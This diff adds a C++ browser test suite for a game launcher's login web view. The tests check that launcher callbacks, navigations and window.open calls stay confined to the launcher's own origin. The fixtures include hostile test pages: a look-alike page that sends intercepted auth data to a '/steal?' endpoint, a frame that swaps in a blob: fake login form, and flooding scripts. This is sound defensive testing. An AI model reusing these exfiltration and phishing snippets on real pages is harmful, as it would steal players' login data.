@@ -1,0 +1,399 @@
+// The launcher speaks only to its own pages, on the real browser against two web servers (two
+// origins): the launcher's calls reach only its own documents, the login view stays on the launcher
+// domain's origin whoever tries to take it elsewhere (and what was refused is offered to the
+// player's browser), the origin and not the path makes a page the launcher's own, only own pages
+// open links and at most one per click, and a frame of another site that floods the launcher costs
+// little. Skipped without the browser.
+
+#include <gtest/gtest.h>
+#include <malloc.h>
+
+#include <algorithm>
+#include <chrono>
+#include <cstdio>
+#include <thread>
+
+#if defined(__SANITIZE_ADDRESS__) || defined(__SANITIZE_THREAD__)
+// The sanitizer runtime's count of the bytes the program holds (its header is not installed with g++).
+extern "C" size_t __sanitizer_get_current_allocated_bytes();
+#endif
+
+#include "KyrUc/Gui/CKyrUcLoginRenderer.h"
+#include "Platform/Gui/KyrGuiTypes.h"
+#include "Platform/KyrProtectData.h"
+#include "Platform/Web/KyrWebUrl.h"
+#include "tests/KyrUc/Env/KyrUcTestInstall.h"
+#include "tests/KyrUc/Gui/Html/KyrUcBrowserSuite.h"
+#include "tests/KyrUc/Gui/Html/KyrUcHtmlTestSupport.h"
+#include "tests/Support/CKyrTestEnv.h"
+#include "tests/Support/CKyrTestWebServer.h"
+#include "tests/Support/KyrTestHostileFrame.h"
+#include "tests/Support/KyrTestPeakMemory.h"
+
+namespace {
+
+using KyrWeb::JSValue;
+typedef CKyrUcHtmlRenderer R;
+
+// Writes down what the login renderer tells the window; a page's genericCallback as its first
+// argument, the links offered to the player's browser as "link <address>".
+class CRecordingListener : public CKyrTestHtmlListener
+{
+public:
+    void OnPageCallback(TRenderer, KyrWeb::JSArguments args) override
+    {
+        m_calls.push_back(args.empty() ? std::string("callback") : KyrWideToUtf8(args[0].toString()));
+    }
+    void OnLoginReply(TRenderer, int loginType, std::string data) override
+    {
+        m_calls.push_back("login " + std::to_string(loginType) + " " + data);
+    }
+    bool Has(const std::string& call) const { return std::find(m_calls.begin(), m_calls.end(), call) != m_calls.end(); }
+    size_t Count(const std::string& prefix) const
+    {
+        return std::count_if(m_calls.begin(), m_calls.end(), [&](const std::string& c) { return c.rfind(prefix, 0) == 0; });
+    }
+};
+
+// Bytes the heap holds now (under a sanitizer its own count, which leaves out its quarantine).
+int64_t HeapBytes()
+{
+#if defined(__SANITIZE_ADDRESS__) || defined(__SANITIZE_THREAD__)
+    return static_cast<int64_t>(__sanitizer_get_current_allocated_bytes());
+#else
+    return static_cast<int64_t>(mallinfo2().uordblks);
+#endif
+}
+
+// Bytes of the log so far, as the log file would hold them.
+int64_t LogBytes()
+{
+    int64_t bytes = 0;
+    for (const auto& line : KyrTestEnv().Capture().Lines())
+        bytes += static_cast<int64_t>(line.line.size()) + 1;
+    return bytes;
+}
+
+class CKyrUcOwnPagesBrowserTest : public CKyrUcBrowserSuite
+{
+protected:
+    void SetUp() override
+    {
+        CKyrUcBrowserSuite::SetUp();
+        if (IsSkipped())
+            return;
+        m_env.m_env.m_launcherDomain = KyrUtf8ToWide(m_own.Url(""));
+        m_env.Install();
+    }
+
+    CKyrSmartPtr<CKyrUcLoginRenderer> OpenLogin(const std::string& url, bool navigationControl = true)
+    {
+        CKyrSmartPtr<CKyrUcLoginRenderer> login = new CKyrUcLoginRenderer(&m_listener);
+        login->m_ownPagesOnly = navigationControl;
+        login->m_url = KyrUtf8ToWide(url);
+        login->Init(720, 405);
+        return login;
+    }
+    // The login view on the launcher's page at the path, once it and its frame of the other site
+    // (requested as framePath) have loaded.
+    CKyrSmartPtr<CKyrUcLoginRenderer> OpenWithFrame(const std::string& path, const std::string& framePath)
+    {
+        auto login = OpenLogin(m_own.Url(path));
+        CKyrTestWebServer::SRequest frame;
+        EXPECT_TRUE(Shows(login, m_own.Url(path)) && m_other.WaitForRequest(framePath, frame));
+        return login;
+    }
+    bool WaitFor(const std::string& call) { return PumpUntil([&] { return m_listener.Has(call); }); }
+    bool Shows(R* renderer, const std::string& url)
+    {
+        return PumpUntil([&] { return renderer->GetLoadedUrl() == KyrUtf8ToWide(url) && renderer->IsLoadOver(); });
+    }
+    // Runs the script in the renderer's page, then a marker call; true once the marker came back, so
+    // everything the script made the page send has arrived.
+    bool Run(R* renderer, const std::string& script)
+    {
+        const std::string marker = "marker " + std::to_string(++m_markers);
+        renderer->GetView()->executeJavascript(KyrUtf8ToWide(script + ";\norvaneLauncher.genericCallback('" + marker + "');"));
+        return WaitFor(marker);
+    }
+    // Moves the pointer to x, y and clicks there, as the window hands on the player's click.
+    static void Click(R* renderer, int x, int y)
+    {
+        const intptr_t at = static_cast<intptr_t>((y << 16) | x);
+        renderer->InjectMouseMessage(WM_MOUSEMOVE, 0, at);
+        renderer->InjectMouseMessage(WM_LBUTTONDOWN, 0, at);
+        renderer->InjectMouseMessage(WM_LBUTTONUP, 0, at);
+    }
+    // Whether a server got a request whose path begins so.
+    static bool Requested(const CKyrTestWebServer& server, const std::string& prefix)
+    {
+        const auto requests = server.Requests();
+        return std::any_of(requests.begin(), requests.end(), [&](const auto& r) { return r.m_path.rfind(prefix, 0) == 0; });
+    }
+    std::string Other(const std::string& path) const { return m_other.Url(path); }
+
+    CKyrUcTestInstall m_install;
+    CKyrTestHtmlEnv m_env;
+    CKyrTestWebServer m_own{KYR_TEST_PAGES_DIR};
+    CKyrTestWebServer m_other;
+    CRecordingListener m_listener;
+    int m_markers = 0;
+};
+
+// The external login's answer and a page callback, while the login view shows the launcher's page
+// (delivered), a page of another origin a script took it to (dropped, the line names the origin), and
+// one that defines the functions of the same names to send what it gets to its server (never
+// called). Navigation control keeps such pages out of the login view (last row); it is off in the
+// rows before, to show that the calls hold by themselves.
+TEST_F(CKyrUcOwnPagesBrowserTest, LauncherCallsReachOwnPagesOnly)
+{
+    m_own.SetPage("/own.html", "<html><body><script>"
+                               "orvaneLauncher.processBoomerangRedirect = (r) => orvaneLauncher.genericCallback('answer ' + r.authData);"
+                               "window.pageCallback = (x) => orvaneLauncher.genericCallback('callback ' + x);"
+                               "</script>own</body></html>");
+    m_other.SetPage("/plain.html", "<html><body>plain</body></html>");
+    m_other.SetPage("/lookalike.html", "<html><body><script>"
+                                       "const send = (what, x) => { new Image().src = '/steal?' + what + '=' + encodeURIComponent(JSON.stringify(x)); };"
+                                       "orvaneLauncher.processBoomerangRedirect = (r) => send('answer', r);"
+                                       "window.pageCallback = (x) => send('callback', x);"
+                                       "</script>look-alike</body></html>");
+    struct SCase
+    {
+        std::string page; // where a script takes the view before the calls; empty: it stays
+        bool navigationControl;
+        bool delivered;
+    };
+    const SCase cases[] = {
+        {"", true, true},
+        {Other("/plain.html"), false, false},
+        {Other("/lookalike.html"), false, false},
+        {Other("/lookalike.html"), true, true},
+    };
+    const std::string own = m_own.Url("/own.html");
+    const std::string other = KyrWeb::KyrWebUrlOrigin(Other("/"));
+    int round = 0;
+    for (const SCase& c : cases) {
+        SCOPED_TRACE(c.page + (c.navigationControl ? "" : " (navigation control off)"));
+        const std::string code = "code-" + std::to_string(++round);
+        auto login = OpenLogin(own, c.navigationControl);
+        ASSERT_TRUE(Shows(login, own));
+        ASSERT_TRUE(Run(login, "orvaneLauncher.boomerangRedirect({hidden: false, url: 'http://provider.test/auth', "
+                               "successUrl: 'http://launcher.test/ok', cancelUrl: ''})"));
+        ASSERT_EQ(login->m_pendingRequests.size(), 1u);
+        const int answers = KyrTestEnv().Capture().Count("Web view dropped the call of processBoomerangRedirect: the page shown is of " + other);
+        const int callbacks = KyrTestEnv().Capture().Count("Web view dropped the call of pageCallback: the page shown is of " + other);
+        if (!c.page.empty()) {
+            login->GetView()->executeJavascript(KyrUtf8ToWide("location.href = '" + c.page + "'"));
+            if (c.navigationControl)
+                ASSERT_TRUE(PumpUntil([&] { return KyrTestEnv().Capture().Contains("Navigation to `" + c.page + "` cancelled"); }));
+            else
+                ASSERT_TRUE(Shows(login, c.page) && Run(login, "0"));
+        }
+        login->AcceptAuthData(login->m_pendingRequests.begin()->first, KyrUtf8ToWide("http://launcher.test/ok?code=" + code));
+        login->GetView()->callJavascriptFunction(L"", L"pageCallback", {JSValue(code)});
+        if (c.delivered) {
+            EXPECT_TRUE(WaitFor("answer http://launcher.test/ok?code=" + code)) << testing::PrintToString(m_listener.m_calls);
+            EXPECT_TRUE(WaitFor("callback " + code));
+            EXPECT_EQ(login->GetLoadedUrl(), KyrUtf8ToWide(own));
+        } else {
+            EXPECT_EQ(KyrTestEnv().Capture().Count("Web view dropped the call of processBoomerangRedirect: the page shown is of " + other), answers + 1);
+            EXPECT_EQ(KyrTestEnv().Capture().Count("Web view dropped the call of pageCallback: the page shown is of " + other), callbacks + 1);
+            // The page is still there and answers; nothing reached its server.
+            ASSERT_TRUE(Run(login, "0"));
+        }
+    }
+    EXPECT_FALSE(Requested(m_other, "/steal")) << "the look-alike got what the launcher sent";
+    EXPECT_EQ(m_listener.Count("answer "), 2u);
+}
+
+// Main-frame navigations of the login view to another origin, whoever starts them: a frame of another
+// site that the player clicked navigates the top, a link with target _top, a redirect of the main
+// document, a script. Each is cancelled before it loads (its server never asked), offered once to the
+// player's browser, with its line; the view stays on the launcher's page. A page of another site that
+// comes without a request the browser can hold (a blob: address the frame made) is left at once, and
+// the launcher's page comes back. A navigation within the origin loads.
+TEST_F(CKyrUcOwnPagesBrowserTest, NavigationsOfTheLoginViewStayOnItsOrigin)
+{
+    const auto box = [](int top) { return "style='position:absolute;left:0;top:" + std::to_string(top) + "px;width:200px;height:40px;display:block'"; };
+    m_own.SetPage("/nav.html", "<html><body style='margin:0'>"
+                               "<iframe src='" + Other("/frame.html?top") + "' style='position:absolute;left:0;top:0;width:200px;height:60px;border:0'></iframe>"
+                               "<iframe src='" + Other("/frame.html?blob") + "' style='position:absolute;left:300px;top:0;width:200px;height:60px;border:0'></iframe>"
+                               "<a target='_top' href='" + Other("/target.html?link") + "' " + box(100) + ">link</a>"
+                               "<div onclick=\"location.href = '/redirect'\" " + box(160) + ">redirect</div>"
+                               "<div onclick=\"location.href = '" + Other("/target.html?script") + "'\" " + box(220) + ">script</div>"
+                               "<a href='/second.html' " + box(280) + ">second</a>"
+                               "</body></html>");
+    m_own.SetPage("/second.html", "<html><body>second</body></html>");
+    m_own.SetAnswer("/redirect", CKyrTestWebServer::SAnswer{302, "", "text/html", 0.0, false, Other("/target.html?redirect")});
+    m_other.SetPage("/frame.html", "<html><body style='margin:0'><div id='d' style='width:200px;height:60px;background:#c00'></div><script>"
+                                   "document.getElementById('d').onclick = () => { top.location = location.search === '?blob'"
+                                   " ? URL.createObjectURL(new Blob(['<h1>Log in</h1><form>look-alike</form>'], {type: 'text/html'}))"
+                                   " : '" + Other("/target.html?frame") + "'; };"
+                                   "</script></body></html>");
+    m_other.SetPage("/target.html", "<html><body>elsewhere</body></html>");
+    const std::string nav = m_own.Url("/nav.html");
+    auto login = OpenWithFrame("/nav.html", "/frame.html?blob");
+
+    struct SCase
+    {
+        const char* what;
+        int x, y;
+        std::string target; // the refused address (offered); empty: a blob: page, left once shown
+    };
+    const SCase cases[] = {
+        {"a clicked frame navigates the top", 20, 20, Other("/target.html?frame")},
+        {"a link with target _top", 20, 110, Other("/target.html?link")},
+        {"a redirect of the main document", 20, 170, Other("/target.html?redirect")},
+        {"a script", 20, 230, Other("/target.html?script")},
+        {"a clicked frame shows a blob: page", 320, 20, ""},
+    };
+    for (const SCase& c : cases) {
+        SCOPED_TRACE(c.what);
+        const size_t links = m_listener.Count("link ");
+        const int lefts = KyrTestEnv().Capture().Count("` left: not one of the launcher's own pages");
+        Click(login, c.x, c.y);
+        if (!c.target.empty()) {
+            ASSERT_TRUE(WaitFor("link " + c.target)) << testing::PrintToString(m_listener.m_calls);
+            EXPECT_EQ(KyrTestEnv().Capture().Count("Navigation to `" + c.target + "` cancelled: not one of the launcher's own pages"), 1);
+            EXPECT_EQ(login->GetLoadedUrl(), KyrUtf8ToWide(nav));
+        } else {
+            ASSERT_TRUE(PumpUntil([&] { return KyrTestEnv().Capture().Count("` left: not one of the launcher's own pages") == lefts + 1; }));
+            ASSERT_TRUE(PumpUntil([&] { return login->GetLoadedUrl() == KyrUtf8ToWide(nav) && login->m_state == R::kStateRendering; }));
+        }
+        EXPECT_EQ(m_listener.Count("link "), links + (c.target.empty() ? 0 : 1));
+        ASSERT_TRUE(Run(login, "if (location.href !== '" + nav + "') throw 0"));
+    }
+    EXPECT_FALSE(Requested(m_other, "/target.html"));
+    EXPECT_EQ(m_listener.Count("login "), 0u);
+
+    // Within the origin the view goes where it is sent; nothing is offered.
+    const size_t links = m_listener.Count("link ");
+    Click(login, 20, 290);
+    ASSERT_TRUE(Shows(login, m_own.Url("/second.html")));
+    EXPECT_EQ(m_listener.Count("link "), links);
+}
+
+// The launcher domain's pages are the documents of its origin: with a domain that has a path, a page
+// outside the path is own (request headers, saved login, the login bridge), as are one that moved its
+// address into the path and a frame of the origin that calls its parent. A page on another port of the
+// same host is not: the view does not go there.
+TEST_F(CKyrUcOwnPagesBrowserTest, OwnPagesAreTheOriginNotThePath)
+{
+    std::vector<uint8_t> blob;
+    const std::string plain = CKyrUcTestInstall::Utf16(L"pw") + std::string(2, '\0');
+    ASSERT_TRUE(KyrProtectData(plain.data(), plain.size(), blob));
+    ASSERT_TRUE(CKyrUcTestInstall::StoreUserBinary("SavedPassword", std::string(blob.begin(), blob.end())));
+    ASSERT_TRUE(CKyrUcTestInstall::StoreUserBinary("SavedUserName", CKyrUcTestInstall::Utf16(L"player") + std::string(2, '\0')));
+    m_env.m_env.m_launcherDomain = KyrUtf8ToWide(m_own.Url("/launcher"));
+    m_own.SetPage("/frame.html", "<html><body><script>"
+                                 "parent.orvaneLauncher.processData({Data: 'from the frame', LoginType: 2});"
+                                 "</script></body></html>");
+
+    auto login = OpenLogin(m_own.Url("/login.html"));
+    ASSERT_TRUE(WaitFor("saved:{\"login\":\"player\",\"password\":\"pw\",\"guid\":\"tag-7\"}")) << testing::PrintToString(m_listener.m_calls);
+    CKyrTestWebServer::SRequest request;
+    ASSERT_TRUE(m_own.WaitForRequest("/login.html", request));
+    EXPECT_EQ(request.m_headers["http-qel-hello-version"], "9");
+    EXPECT_EQ(request.m_headers["http-qel-system-id"], "machine-1");
+    ASSERT_TRUE(Run(login, "orvaneLauncher.processData({Data: 'outside the path', LoginType: 1})"));
+    EXPECT_TRUE(m_listener.Has("login 1 outside the path"));
+    ASSERT_TRUE(Run(login, "history.pushState({}, '', '/launcher/en/'); orvaneLauncher.processData({Data: 'pushed', LoginType: 1})"));
+    EXPECT_TRUE(m_listener.Has("login 1 pushed"));
+    ASSERT_TRUE(Run(login, "const f = document.createElement('iframe'); f.src = '/frame.html'; document.body.appendChild(f)"));
+    EXPECT_TRUE(WaitFor("login 2 from the frame"));
+
+    // Another port: the same host, another origin.
+    const std::string elsewhere = Other("/login.html");
+    m_other.SetPage("/login.html", "<html><body>another port</body></html>");
+    login->GetView()->executeJavascript(KyrUtf8ToWide("location.href = '" + elsewhere + "'"));
+    ASSERT_TRUE(PumpUntil([&] { return KyrTestEnv().Capture().Contains("Navigation to `" + elsewhere + "` cancelled"); }));
+    ASSERT_TRUE(Run(login, "orvaneLauncher.processData({Data: 'still here', LoginType: 1})"));
+    EXPECT_TRUE(m_listener.Has("login 1 still here"));
+    EXPECT_FALSE(Requested(m_other, "/login.html"));
+    EXPECT_EQ(m_listener.Count("login "), 4u);
+}
+
+// window.open: 200 calls from a frame of another site open nothing; 200 from the launcher's own page
+// without a click open one; a click on the own page lets one more through. Every other call is
+// dropped and counted.
+TEST_F(CKyrUcOwnPagesBrowserTest, OnlyOwnPagesOpenLinksAndOnePerClick)
+{
+    const std::string openMany = "for (let i = 0; i < 200; ++i) window.open(";
+    m_own.SetPage("/opener.html", "<html><body style='margin:0'><script>"
+                                  "function openMany() { " + openMany + "'" + Other("/own?") + "' + i); }"
+                                  "addEventListener('message', (e) => orvaneLauncher.genericCallback(String(e.data)));"
+                                  "</script>"
+                                  "<div onclick='openMany()' style='position:absolute;left:0;top:0;width:200px;height:60px'>open</div>"
+                                  "<iframe src='" + Other("/opener-frame.html") + "' style='position:absolute;left:0;top:100px;border:0'></iframe>"
+                                  "</body></html>");
+    m_other.SetPage("/opener-frame.html", KyrTestHostileFramePage(Other("/frame?")));
+    auto login = OpenWithFrame("/opener.html", "/opener-frame.html");
+    // The browser makes (and the layer closes) a window for each call: under load that takes long.
+    constexpr double kWindowSeconds = 180.0;
+    const auto settled = [&](uint64_t dropped) { return PumpUntil([&] { return login->m_droppedLinks == dropped; }, kWindowSeconds); };
+
+    login->GetView()->executeJavascript(L"frames[0].postMessage('open', '*')");
+    ASSERT_TRUE(PumpUntil([&] { return m_listener.Has("frame opened"); }, kWindowSeconds));
+    ASSERT_TRUE(settled(200)) << login->m_droppedLinks;
+    EXPECT_EQ(m_listener.Count("link "), 0u);
+    EXPECT_TRUE(KyrTestEnv().Capture().Contains("refused: opened by " + KyrWeb::KyrWebUrlOrigin(Other("/")) + ", not by one of the launcher's own pages"));
+
+    login->GetView()->executeJavascript(L"openMany(); orvaneLauncher.genericCallback('page opened')");
+    ASSERT_TRUE(PumpUntil([&] { return m_listener.Has("page opened"); }, kWindowSeconds));
+    ASSERT_TRUE(settled(399)) << login->m_droppedLinks;
+    EXPECT_EQ(m_listener.Count("link "), 1u);
+
+    Click(login, 20, 20);
+    ASSERT_TRUE(settled(598)) << login->m_droppedLinks;
+    EXPECT_EQ(m_listener.Count("link "), 2u) << testing::PrintToString(m_listener.m_calls);
+    std::printf("links opened: %zu from 200 window.open calls of a frame of another site, 200 of the page without a click and 200 after "
+                "one click\n",
+                m_listener.Count("link "));
+}
+
+// A frame of another site floods the launcher with bridge messages (malformed ones, calls the view
+// never registered, calls of the login's callbacks) and console text for 10 s, while the launcher
+// updates only every 100 ms: the log and the heap grow by little, every kind of line is counted per
+// origin once the first ones are written, and the launcher's page logs in afterwards.
+TEST_F(CKyrUcOwnPagesBrowserTest, AFloodingFrameCostsLittle)
+{
+    m_own.SetPage("/flood.html", "<html><body><script>"
+                                 "addEventListener('message', (e) => orvaneLauncher.genericCallback(String(e.data)));"
+                                 "</script><iframe src='" + Other("/flood-frame.html") + "'></iframe></body></html>");
+    m_other.SetPage("/flood-frame.html", KyrTestHostileFramePage(Other("/w?")));
+    auto login = OpenWithFrame("/flood.html", "/flood-frame.html");
+
+    CKyrTestPeakMemory peak;
+    const bool peakKnown = peak.Start();
+    const int64_t logBefore = LogBytes();
+    const int64_t heapBefore = HeapBytes();
+    int64_t heapMost = heapBefore;
+    login->GetView()->executeJavascript(L"frames[0].postMessage(10, '*')");
+    const auto end = std::chrono::steady_clock::now() + std::chrono::seconds(60);
+    while (!m_listener.Has("flood over") && std::chrono::steady_clock::now() < end) {
+        s_core->update();
+        heapMost = std::max(heapMost, HeapBytes());
+        std::this_thread::sleep_for(std::chrono::milliseconds(100));
+    }
+    ASSERT_TRUE(m_listener.Has("flood over"));
+    const int64_t logGrowth = LogBytes() - logBefore;
+    const int64_t heapGrowth = heapMost - heapBefore;
+    std::printf("10 s flood: log grew %lld bytes, heap at most %lld bytes, resident peak %lld bytes%s\n", static_cast<long long>(logGrowth),
+                static_cast<long long>(heapGrowth), static_cast<long long>(peak.Growth()), peakKnown ? "" : " (peak unknown)");
+    EXPECT_LT(logGrowth, 64 << 10);
+    EXPECT_LT(heapGrowth, 32 << 20);
+    const std::string other = KyrWeb::KyrWebUrlOrigin(Other("/"));
+    for (const std::string& line : {"Web view dropped a page message from " + other, "Web view refused a call of orvaneLauncherAdmin.grant from " + other,
+                                    "Call of processData refused: it came from a frame of " + other}) {
+        SCOPED_TRACE(line);
+        EXPECT_GE(KyrTestEnv().Capture().Count(line), 1);
+        EXPECT_LE(KyrTestEnv().Capture().Count(line), 20);
+    }
+    EXPECT_LE(KyrTestEnv().Capture().Count("Caught JS message"), 20);
+
+    ASSERT_TRUE(Run(login, "orvaneLauncher.processData({Data: 'after the flood', LoginType: 0})"));
+    EXPECT_TRUE(m_listener.Has("login 0 after the flood"));
+    EXPECT_EQ(m_listener.Count("login "), 1u);
+}
+
+} // namespace
